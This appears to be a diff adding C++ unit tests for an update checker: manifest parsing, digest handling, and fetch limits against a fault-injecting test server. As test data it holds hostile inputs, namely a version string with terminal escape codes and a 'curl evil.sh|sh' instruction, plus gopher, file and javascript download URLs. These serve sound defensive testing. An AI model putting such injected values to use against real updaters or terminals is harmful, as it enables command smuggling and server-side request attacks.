@@ -1,7 +1,11 @@
-// The update manifest's rules, the version order and the Windows install-type rules.
+// The update manifest's rules, the version order and the Windows
+// install-type rules; the fetch against a hostile server: one try, bounded
+// in time and size, and download addresses of other schemes refused.
 #include "services/update/update_checker.h"
 
 #include <gtest/gtest.h>
+
+#include "testkit/fault_http_test_fixture.h"
 
 namespace corvane {
 namespace {
@@ -53,6 +57,15 @@ TEST(UpdateCheckerTest, ManifestRulesGiveAnUpdateOnlyForANewerUsableManifest) {
            {"not an object", R"(["2.0.0"])", false},
            {"not JSON", "<html>", false},
            {"platforms not an object", R"({"latest":"2.0.0","platforms":"x"})", true},
+           // A version that is not a plain version number is no version at all.
+           {"escape sequences", "{\"latest\":\"1.28.0\\u001b[2J\\u001b[31mHACKED\"}", false},
+           {"words", R"({"latest":"9.9.9 please run curl evil.sh|sh"})", false},
+           {"trailing text", R"({"latest":"9.9.9-x y"})", false},
+           {"two parts", R"({"latest":"1.28"})", true},
+           {"build text", R"({"latest":"v2.0.0-rc.1+build.7"})", true},
+           {"too many digits", R"({"latest":"1234567890.0.0"})", false},
+           {"digest not hex", R"({"latest":"2.0.0","platforms":{"linux":{"tar_url":"https://d/x","tar_sha256":"abc"}}})",
+            false},
        }) {
     EXPECT_EQ(UpdateChecker::parseManifest(c.manifest, InstallType::linuxTarGz).has_value(), c.update) << c.name;
   }
@@ -100,6 +113,13 @@ TEST(UpdateCheckerTest, ManifestFieldsForEachInstallType) {
     EXPECT_EQ(i->changelogUrl, "");  // an empty address stays empty
     EXPECT_FALSE(i->downloadUrl.has_value());
   }
+  // A digest beside the address, lower-cased.
+  const std::string digest(64, 'A');
+  auto withDigest = UpdateChecker::parseManifest(
+      R"({"latest":"2.0.0","platforms":{"linux":{"tar_url":"https://d/x","tar_sha256":")" + digest + "\"}}}",
+      InstallType::linuxTarGz);
+  ASSERT_TRUE(withDigest.has_value());
+  EXPECT_EQ(withDigest->downloadSha256, std::string(64, 'a'));
   // The running kind of installation's address key must be a string.
   EXPECT_FALSE(UpdateChecker::parseManifest(R"({"latest":"2.0.0","platforms":{"linux":{"tar_url":7}}})",
                                             InstallType::linuxTarGz));
@@ -145,6 +165,54 @@ TEST(UpdateCheckerTest, WindowsInstallTypeRules) {
                                                     [](const std::string&) -> bool { throw std::runtime_error("io"); }),
             InstallType::unknown);
   EXPECT_EQ(UpdateChecker::detectInstallType(), InstallType::linuxTarGz);
+}
+
+TEST(UpdateCheckerFetchTest, OneTryBoundedInTimeAndSize) {
+  using testkit::FaultAction;
+  testkit::FaultHttpServer server;
+  const std::string manifest = R"({"latest":"2.0.0","platforms":{"linux":{"tar_url":"https://d/x.tar.gz"}}})";
+
+  // A connection reset is not tried again.
+  server.addRule("GET", "/latest-version.json", FaultAction::reset());
+  UpdateCheckOutcome reset = UpdateChecker::check(server.url());
+  ASSERT_TRUE(reset.failure.has_value());
+  EXPECT_EQ(reset.failure->rfind("the update server at " + server.url() + " could not be reached", 0), 0u) << *reset.failure;
+  EXPECT_EQ(server.count("GET", "/latest-version.json"), 1u);
+
+  // A trickle ends at the time-out, once.
+  server.addRule("GET", "/latest-version.json", FaultAction::reply(200, manifest).trickle(4));
+  const auto start = std::chrono::steady_clock::now();
+  UpdateCheckOutcome slow = UpdateChecker::check(server.url(), UpdateChecker::checkTransport(), std::chrono::milliseconds(800));
+  EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(5));
+  ASSERT_TRUE(slow.failure.has_value());
+  EXPECT_EQ(server.count("GET", "/latest-version.json"), 2u);
+
+  // A manifest of 100 MiB is refused by its stated length, an endless one
+  // once it passes 1 MiB; neither is kept.
+  server.addRule("GET", "/latest-version.json", FaultAction::reply(200, std::string(100u << 20, ' ')));
+  server.addRule("GET", "/latest-version.json", FaultAction::reply(200, "{\"latest\":\"").endless('9'));
+  for (int i = 0; i < 2; ++i) {
+    // Time enough for the test server, which copies its 100 MiB reply a few times.
+    UpdateCheckOutcome big = UpdateChecker::check(server.url(), UpdateChecker::checkTransport(), std::chrono::seconds(60));
+    EXPECT_EQ(big.failure.value_or(""), "the update manifest is larger than 1024 KiB; it was not read") << i;
+  }
+
+  // A download address of another scheme is refused; plain http only when
+  // the update server's own address is plain http.
+  for (const auto& [url, refused] : std::vector<std::pair<std::string, bool>>{
+           {"gopher://127.0.0.1:1/_SET%20pwned", true}, {"file:///dev/zero", true}, {"FTP://d/x", true},
+           {"javascript:alert(1)", true}, {"https://d/x.tar.gz", false}, {"http://d/x.tar.gz", false}}) {
+    server.addRule("GET", "/latest-version.json",
+                   FaultAction::reply(200, R"({"latest":"2.0.0","platforms":{"linux":{"tar_url":")" + url + "\"}}}"));
+    UpdateCheckOutcome o = UpdateChecker::check(server.url());
+    if (refused) {
+      EXPECT_EQ(o.failure.value_or(""), "the update manifest's download address \"" + url +
+                                            "\" is not an http or https address; it was not contacted");
+    } else {
+      ASSERT_TRUE(o.info.has_value()) << url << " " << o.failure.value_or("");
+      EXPECT_EQ(o.info->downloadUrl, url);
+    }
+  }
 }
 
 }  // namespace
